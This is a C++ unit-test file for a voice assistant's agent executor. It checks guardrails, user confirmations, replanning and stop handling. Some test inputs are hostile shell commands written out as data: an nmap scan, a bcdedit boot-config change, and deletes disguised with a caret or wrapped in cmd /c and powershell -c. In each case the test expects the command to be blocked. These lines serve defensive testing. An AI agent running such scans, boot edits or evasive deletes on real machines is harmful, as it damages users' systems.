    EXPECT_EQ(r.detail, "no such tool: no.such");
    EXPECT_EQ(r.say, "");

    // NMAP in capitals is still caught. A guardrail refusal carries the fixed spoken line and
    // never reports a changed screen.
    r = executeAction(g, actAt("dev.run", {{"command", "NMAP -sS host"}}), code);
    EXPECT_EQ(code, "guardrail");
    EXPECT_EQ(r.detail, "shell command blocked (network scanner)");
    EXPECT_EQ(r.say, "I can't do that - it's blocked for safety.");
    EXPECT_FALSE(r.screenChanged);

    // From here on deleting is off, so file.delete is refused by the settings.
    g.allow_file_deletion = false;
    r = executeAction(g, actAt("file.delete", {{"path", "C:\\x"}}), code);
    EXPECT_EQ(code, "forbidden");
    EXPECT_EQ(r.detail, "blocked by the user's settings");
    // The safety checker comes before the user's setting.
    r = executeAction(g, actAt("file.delete", {{"path", "C:\\x"}}), code);
    // No refusal so far has reached a handler.
    EXPECT_EQ(tools.calls.size(), 0u);

    // A command that deletes answers to it too, whatever its spelling; one
    // that deletes nothing still runs.
    for (const char* command : {"del C:\\a.txt", "cmd /c erase notes.txt", "Remove-Item x.txt", "rm old.log",
                                "cmd /c \"del /q C:\\probe\\g.txt\"", "d^el C:\\a.txt",
                                "powershell -c \"Remove-Item C:\\a.txt\""}) {
        // Every spelling is forbidden, including the caret inside the command word and deletes
        // wrapped in cmd /c or powershell -c.
        r = executeAction(g, actAt("dev.run", {{"command", command}}), code);
        EXPECT_EQ(code, "forbidden") << command;
    }
    // The word "deleted" in an echo is not a delete, so the code is empty and the handler runs.
    r = executeAction(g, actAt("dev.run", {{"command", "echo deleted"}}), code);
    EXPECT_EQ(code, "");
    // Clears that call, so the check after the loop counts only the recycle bin and temp rows.
    tools.calls.clear();
    // The other two tools that delete files answer to the same setting.
    for (const char* tool : {"win.emptyRecycleBin", "win.tempClear"}) {
        r = executeAction(g, actAt(tool, json::object()), code);
        EXPECT_EQ(code, "forbidden") << tool;
        EXPECT_EQ(r.detail, "blocked by the user's settings") << tool;
    }
    EXPECT_EQ(tools.calls.size(), 0u);

    g.allow_file_deletion = true;
    // With deleting on, file.delete runs once, and its arguments are recorded.
    r = executeAction(g, actAt("file.delete", {{"path", "C:\\x"}}), code);
    EXPECT_EQ(code, "");
    EXPECT_TRUE(r.ok);
    EXPECT_EQ(tools.calls, (std::vector<std::string>{R"(file.delete {"path":"C:\\x"})"}));

    // A handler that throws still leaves an empty code, because it was reached; the result has ok
    // false and a detail that starts "the tool failed: ".
    r = executeAction(g, actAt("fake.throw", {{"name", 5}}), code);
    EXPECT_EQ(code, "");
    EXPECT_FALSE(r.ok);
    EXPECT_EQ(r.detail.rfind("the tool failed: ", 0), 0u) << r.detail;

    // Each byte that is not valid UTF-8 comes back as the three-byte UTF-8 replacement character,
    // in detail and say alike.
    r = executeAction(g, actAt("fake.oem"), code);
    EXPECT_EQ(r.detail, "Zugriff verweigert \xEF\xBF\xBD\xEF\xBF\xBD");
    EXPECT_EQ(r.say, "\xEF\xBF\xBD" "ber");
}

TEST(RunAgentPlan, StepsObservationsSaidAndCallbacks) {
    FakeTools tools;
    Script s;
    s.plans.push_back(planOf({actAt("fake.talk")}, "and one more thing", true));
    // Five steps run in order: a step with its own line, a failing step, one that changes the
    // screen, an unknown tool, and a dev.run that is asked, answered yes and then blocked by the
    // safety checker. Their observations go with one screenshot to the replan, whose done plan
    // runs fake.talk and ends.
    AgentPlan first = planOf({actAt("fake.ok", json::object(), 0, "checking"), actAt("fake.fail"), actAt("fake.screen"),
                              actAt("no.such"), actAt("dev.run", {{"command", "bcdedit /set x"}})},
                             "on it");
    s.replies = {"yes"};
    AgentRunOutcome o = runAgentPlan(s.ctx, first, 8);
    EXPECT_TRUE(o.completed);
    EXPECT_FALSE(o.stopped);
    // Five steps come from the first plan and one from the second; failed, unknown and blocked
    // steps all count.
    EXPECT_EQ(o.stepsRun, 6);
    // detail keeps the block's text even though fake.talk succeeded after it.
    EXPECT_EQ(o.detail, "shell command blocked (boot-config tampering)");
    // said holds the plans' lines, each step's own line and each tool's say. spoken lacks
    // "checking", because a step's own line goes to said and to its progress label but not to
    // ctx.say.
    EXPECT_EQ(o.said, (std::vector<std::string>{"on it", "checking", "I can't do that - it's blocked for safety.",
                                                "and one more thing", "here it is"}));
    EXPECT_EQ(s.spoken, (std::vector<std::string>{"on it", "I can't do that - it's blocked for safety.",
                                                  "and one more thing", "here it is"}));
    EXPECT_EQ(s.asked, (std::vector<std::string>{"want me to run the command \"bcdedit /set x\"?"}));
    // Progress counts within each plan and is labelled with the step's own line, or else the tool
    // name.
    EXPECT_EQ(s.progress, (std::vector<std::string>{"1/5 checking", "2/5 fake.fail", "3/5 fake.screen", "4/5 no.such",
                                                    "5/5 dev.run", "1/1 fake.talk"}));
    // Only calls that reached a handler reach the journal.
    EXPECT_EQ(s.results, (std::vector<std::string>{"fake.ok ok", "fake.fail failed", "fake.screen ok", "fake.talk ok"}));
    ASSERT_EQ(s.sentObservations.size(), 1u);
    EXPECT_EQ(s.sentObservations[0],
              json::parse(R"J([{"detail":"fine","ok":true,"tool":"fake.ok"},{"detail":"it broke","ok":false,"tool":"fake.fail"},
                {"detail":"clicked","ok":true,"tool":"fake.screen"},{"detail":"no such tool: no.such","ok":false,"tool":"no.such"},
                {"detail":"shell command blocked (boot-config tampering)","ok":false,"tool":"dev.run"}])J"));
    // There is one capture, after fake.screen, and it was sent at 640 by 480 with the first plan's
    // observations.
    EXPECT_EQ(s.captures, 1);
    EXPECT_EQ(s.sentSizes, (std::vector<std::pair<int, int>>{{640, 480}}));
}

TEST(RunAgentPlan, TurnLimitLeavesTheLastPlanUnrun) {
    FakeTools tools;
    Script s;
    // Nine replans are queued, each a single fake.ok tagged with its turn and a line to say; the
    // run is given a limit of 8.
    for (int i = 1; i <= 9; ++i) s.plans.push_back(planOf({actAt("fake.ok", {{"turn", i}})}, "turn " + std::to_string(i)));
    AgentRunOutcome o = runAgentPlan(s.ctx, planOf({actAt("fake.ok", {{"turn", 0}})}), 8);
    EXPECT_FALSE(o.completed);
    EXPECT_FALSE(o.stopped);
    EXPECT_EQ(o.stepsRun, 8);
    ASSERT_EQ(tools.calls.size(), 8u);
    // Turns 0 to 7 ran. The step of the plan for turn 8 did not.
    EXPECT_EQ(tools.calls.back(), R"(fake.ok {"turn":7})");
    EXPECT_EQ(s.sentObservations.size(), 8u);
    // The eighth replan's line is still spoken, its step is not run.
    EXPECT_EQ(s.spoken.back(), "turn 8");
    // The ninth queued plan was never asked for.
    EXPECT_EQ(s.plans.size(), 1u);
    // No screen changed, so no screenshot went with any turn.
    EXPECT_EQ(s.captures, 0);
    for (const auto& size : s.sentSizes) EXPECT_EQ(size, (std::pair<int, int>{-1, 0}));
}

TEST(RunAgentPlan, FailedReplanEndsTheRunWithItsError) {
    FakeTools tools;
    Script s;
    AgentPlan bad;
    bad.error = "busy";
    bad.say = "something went wrong on my end.";
    s.plans.push_back(bad);
    // This plan stays queued, because the run ends at the failed replan.
    s.plans.push_back(planOf({actAt("fake.ok")}));
    AgentRunOutcome o = runAgentPlan(s.ctx, planOf({actAt("fake.ok")}), 8);
    EXPECT_FALSE(o.completed);
    // detail is the plan's error, and the failed plan's say is the only line spoken.
    EXPECT_EQ(o.detail, "busy");
    EXPECT_EQ(o.stepsRun, 1);
    EXPECT_EQ(s.spoken, (std::vector<std::string>{"something went wrong on my end."}));
    EXPECT_EQ(s.plans.size(), 1u);
}

TEST(RunAgentPlan, EmptyFirstPlanGoesBackAtOnceUnlessDoneOrTeach) {
    FakeTools tools;
    {
        // An empty first plan that is not done goes straight to a replan with an empty
        // observations array; its line and the replan's line are both said.
        Script s;
        s.plans.push_back(planOf({}, "all set", true));
        AgentRunOutcome o = runAgentPlan(s.ctx, planOf({}, "let me look"), 8);
        ASSERT_EQ(s.sentObservations.size(), 1u);
        EXPECT_EQ(s.sentObservations[0], json::array());
        EXPECT_TRUE(o.completed);
        EXPECT_EQ(o.stepsRun, 0);
        EXPECT_EQ(o.said, (std::vector<std::string>{"let me look", "all set"}));
    }
    {
        Script s;
        // This empty plan, not done, ends the run uncompleted. Had the executor replanned again,
        // the empty queue would have answered done.
        s.plans.push_back(planOf({}, "let me look", false));  // the same line is not said twice
        AgentRunOutcome o = runAgentPlan(s.ctx, planOf({}, "let me look"), 8);
        EXPECT_FALSE(o.completed);
        EXPECT_EQ(o.said, (std::vector<std::string>{"let me look"}));
        EXPECT_EQ(s.spoken, (std::vector<std::string>{"let me look"}));
    }
    // A plan that is done, or marks teach, is not followed by a replan even when replan is
    // available.
    for (bool teach : {false, true}) {
        Script s;
        AgentPlan p = planOf({actAt("fake.ok")}, "", !teach);
        p.teach = teach;
        AgentRunOutcome o = runAgentPlan(s.ctx, p, 8);
        EXPECT_TRUE(o.completed);
        EXPECT_EQ(o.stepsRun, 1);
        EXPECT_TRUE(s.sentObservations.empty());
    }
    // With no replan callback, a plan that is not done still completes once its steps run.
    Script noReplan(false);
    AgentRunOutcome o = runAgentPlan(noReplan.ctx, planOf({actAt("fake.ok")}), 8);
    EXPECT_TRUE(o.completed);
}

TEST(RunAgentPlan, ThrowingHandlerIsAFailedStepAndTheRunGoesOn) {
    FakeTools tools;
    Script s;
    // Given 42, fake.throw records its call and then throws. The run carries on to fake.ok, and
    // detail keeps the failure's text.
    AgentRunOutcome o = runAgentPlan(s.ctx, planOf({actAt("fake.throw", {{"name", 42}}), actAt("fake.ok")}, "", true), 8);
    EXPECT_TRUE(o.completed);
    EXPECT_EQ(o.stepsRun, 2);
    EXPECT_EQ(o.detail.rfind("the tool failed: ", 0), 0u) << o.detail;
    EXPECT_EQ(tools.calls, (std::vector<std::string>{"fake.throw", "fake.ok"}));
    EXPECT_EQ(s.results, (std::vector<std::string>{"fake.throw failed", "fake.ok ok"}));
}

TEST(RunAgentPlan, StopBetweenSteps) {
    FakeTools tools;
    Script s;
    // This handler sets ctx.stop from inside the run. It is not built with rec, so it records no
    // call.
    ToolRegistry::add({"fake.stopper", 0, false, "", [&s](const json&) {
                           s.ctx.stop = true;
                           return ToolResult{true, "stopping", "", false};
                       }});
    // stop is checked before each step. fake.ok and the stopper run, giving stepsRun 2 and one
    // recorded call; the last fake.ok does not run, and a stopped run sends nothing to replan.
    AgentRunOutcome o = runAgentPlan(s.ctx, planOf({actAt("fake.ok"), actAt("fake.stopper"), actAt("fake.ok")}), 8);
    EXPECT_TRUE(o.stopped);
    EXPECT_FALSE(o.completed);
    EXPECT_EQ(o.stepsRun, 2);
    EXPECT_EQ(tools.calls.size(), 1u);
    EXPECT_TRUE(s.sentObservations.empty());

    Script already;
    // A run that is already stopped still says the plan's line but runs no step.
    already.ctx.stop = true;
    o = runAgentPlan(already.ctx, planOf({actAt("fake.ok")}, "hello"), 8);
    EXPECT_TRUE(o.stopped);
    EXPECT_EQ(o.stepsRun, 0);
    EXPECT_EQ(o.said, (std::vector<std::string>{"hello"}));
}

TEST(RunAgentPlan, DeclinedCancelledAndUnheardConfirmations) {
    FakeTools tools;
    {
        Script s;
        // "nope" is neither cancel nor yes, so the first step is declined; the second reply
        // confirms the second step.
        s.replies = {"nope", "Okay, do it"};
        AgentRunOutcome o = runAgentPlan(
            s.ctx, planOf({actAt("fake.sensitive", {{"n", 1}}, 0, "first"), actAt("fake.destructive", json::object(), 0, "second")}, "", true), 8);
        EXPECT_TRUE(o.completed);
        EXPECT_EQ(o.stepsRun, 1);  // the declined step is not counted
        // Only the confirmed step reached a handler.
        EXPECT_EQ(tools.calls, (std::vector<std::string>{"fake.destructive"}));
        EXPECT_EQ(s.spoken, (std::vector<std::string>{"okay, skipping that one."}));
        EXPECT_TRUE(o.said.empty());  // a confirmed step's line is not kept
    }
    {
        Script s;
        // "yes, stop" cancels: the stopping line is spoken, nothing runs and nothing is sent.
        s.replies = {"yes, stop"};
        AgentRunOutcome o = runAgentPlan(s.ctx, planOf({actAt("fake.sensitive"), actAt("fake.ok")}), 8);
        EXPECT_TRUE(o.stopped);
        EXPECT_FALSE(o.completed);
        EXPECT_EQ(o.stepsRun, 0);
        EXPECT_EQ(s.spoken, (std::vector<std::string>{"okay, stopping."}));
        EXPECT_TRUE(s.sentObservations.empty());
    }
    {
        Script s;  // silence, then a missing ask: both skip the step
        s.plans.push_back(planOf({actAt("fake.sensitive")}, "", true));
        // No reply is queued, so the question goes unheard and the step is skipped. The replan
        // receives user_declined, and the queued done plan asks again and goes unheard again.
        AgentRunOutcome o = runAgentPlan(s.ctx, planOf({actAt("fake.sensitive")}), 8);
        EXPECT_EQ(o.stepsRun, 0);
        EXPECT_EQ(s.asked.size(), 2u);
        EXPECT_TRUE(o.completed);
        ASSERT_EQ(s.sentObservations.size(), 1u);
        EXPECT_EQ(s.sentObservations[0], json::parse(R"([{"detail":"user_declined","ok":false,"tool":"fake.sensitive"}])"));
        // With no ask at all, a step that needs a question is skipped without one.
        s.ctx.ask = nullptr;
        s.plans.clear();
        const auto callsBefore = tools.calls.size();
        o = runAgentPlan(s.ctx, planOf({actAt("fake.destructive")}, "", true), 8);
        EXPECT_EQ(o.stepsRun, 0);
        EXPECT_EQ(tools.calls.size(), callsBefore);
    }
    {
        // A blocked step is asked about first, then refused after the yes.
        Script s;
        // "sure" counts as a yes, and deleting is off.
        s.replies = {"sure"};
        GuardrailSettings g;
        g.allow_file_deletion = false;
        s.ctx.guardrails = g;
        AgentRunOutcome o = runAgentPlan(s.ctx, planOf({actAt("file.delete", {{"path", "C:\\x"}})}, "", true), 8);
        EXPECT_EQ(s.asked, (std::vector<std::string>{"move 1 item to the Recycle Bin: C:\\x?"}));
        // The refused step counts as run, but it never reaches the handler or onToolResult.
        EXPECT_EQ(o.stepsRun, 1);
        EXPECT_EQ(o.detail, "blocked by the user's settings");
        EXPECT_TRUE(s.results.empty());
    }
}

// A question a tool leaves after its call is asked right then; only a yes
// runs what it offers, whose result then stands for the step's. Otherwise
// the call's own result stands, and a reply to stop ends the run there.
TEST(RunAgentPlan, AToolsQuestionAfterItsCallRunsItsOfferOnlyOnAYes) {
    test::ScopedToolRegistry table;
    int offersRun = 0;
    // The handler returns a failed result along with a question and an offer. ifYes captures
    // offersRun by reference, and offersRun outlives every row.
    ToolRegistry::add({"fake.stubborn", 0, false, "", [&](const json&) {
                           ToolResult r{false, "left it running", "I left it running", false};
                           r.askAfter = "it didn't close. End it anyway?";
                           r.ifYes = [&] {
                               ++offersRun;
                               return ToolResult{true, "ended it", "ended it", false};
                           };
                           return r;
                       }});
    ToolRegistry::add({"fake.ok", 0, false, "", [](const json&) { return ToolResult{true, "fine", "", false}; }});
    struct Row {
        const char* reply;
        bool haveAsk;
        int offersRun;
        const char* observed;
        std::vector<std::string> spoken;
        bool stopped;
    };
    // Only a yes runs the offer, and then its result replaces the call's. A no, silence or a
    // missing ask keeps the call's result and line. A cancel speaks that line and then stops the
    // run.
    const Row rows[] = {
        {"yes", true, 1, R"({"detail":"ended it","ok":true,"tool":"fake.stubborn"})", {"ended it"}, false},
        {"no", true, 0, R"({"detail":"left it running","ok":false,"tool":"fake.stubborn"})", {"I left it running"}, false},
        {"", true, 0, R"({"detail":"left it running","ok":false,"tool":"fake.stubborn"})", {"I left it running"}, false},
        {"", false, 0, R"({"detail":"left it running","ok":false,"tool":"fake.stubborn"})", {"I left it running"}, false},
        {"cancel", true, 0, nullptr, {"I left it running", "okay, stopping."}, true},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(std::string(row.reply) + (row.haveAsk ? "" : " (nobody to ask)"));
        // Each row starts with the counter at zero and a fresh Script.
        offersRun = 0;
        Script s;
        s.replies = {row.reply};
        if (!row.haveAsk) s.ctx.ask = nullptr;
        AgentRunOutcome o = runAgentPlan(s.ctx, planOf({actAt("fake.stubborn"), actAt("fake.ok")}), 8);
        EXPECT_EQ(offersRun, row.offersRun);
        EXPECT_EQ(s.asked, row.haveAsk ? std::vector<std::string>{"it didn't close. End it anyway?"}
                                       : std::vector<std::string>{});
        EXPECT_EQ(s.spoken, row.spoken);
        EXPECT_EQ(o.stopped, row.stopped);
        if (row.stopped) {
            EXPECT_EQ(o.stepsRun, 1);  // the next step never ran
            EXPECT_TRUE(s.sentObservations.empty());
        } else {
            EXPECT_EQ(o.stepsRun, 2);
            ASSERT_EQ(s.sentObservations.size(), 1u);
            EXPECT_EQ(s.sentObservations[0].at(0), json::parse(row.observed));
            // The journal hears the result that stands, once.
            EXPECT_EQ(s.results, (std::vector<std::string>{row.offersRun ? "fake.stubborn ok" : "fake.stubborn failed",
                                                           "fake.ok ok"}));
        }
    }
}

TEST(RunAgentPlan, ThrowingCallbacksNeverEscape) {
    FakeTools tools;
    Script s;
    // Both ask and replan throw.
    s.ctx.ask = [](const std::string&, std::int32_t) -> std::string { throw std::runtime_error("mic gone"); };
    s.ctx.replan = [](const json&, const std::vector<std::uint8_t>&, int, int) -> AgentPlan {
        throw std::runtime_error("socket closed");
    };
    AgentRunOutcome o;
    // runAgentPlan catches both throws. The throwing ask counts as unheard, so fake.sensitive is
    // skipped and fake.ok runs. The throwing replan ends the run with its message after "the run
    // failed: ".
    EXPECT_NO_THROW(o = runAgentPlan(s.ctx, planOf({actAt("fake.sensitive"), actAt("fake.ok")}), 8));
    EXPECT_EQ(o.stepsRun, 1);  // the unheard confirmation skipped the first step
    EXPECT_FALSE(o.completed);
    EXPECT_EQ(o.detail, "the run failed: socket closed");
}

TEST(Guardrails, ReadFromTheSettingsFile) {
    test::ScopedAppData data;
    // The edit sets three fields, and the write must come back Saved before the guardrails are
    // read.
    ASSERT_EQ(updateAssistantSettings([](AssistantSettings& s) {
                  s.careful_mode = true;
                  s.always_allow_shell = true;
                  s.allow_file_deletion = false;
                  return true;
              }),
              StoreWrite::Saved);
    GuardrailSettings g = loadGuardrailSettings();
    EXPECT_TRUE(g.careful_mode);
    // The send-email flag, which the edit left alone, reads back false.
    EXPECT_FALSE(g.always_allow_send_email);
    EXPECT_TRUE(g.always_allow_shell);
    EXPECT_FALSE(g.allow_file_deletion);
}

}  // namespace
}  // namespace tamsel
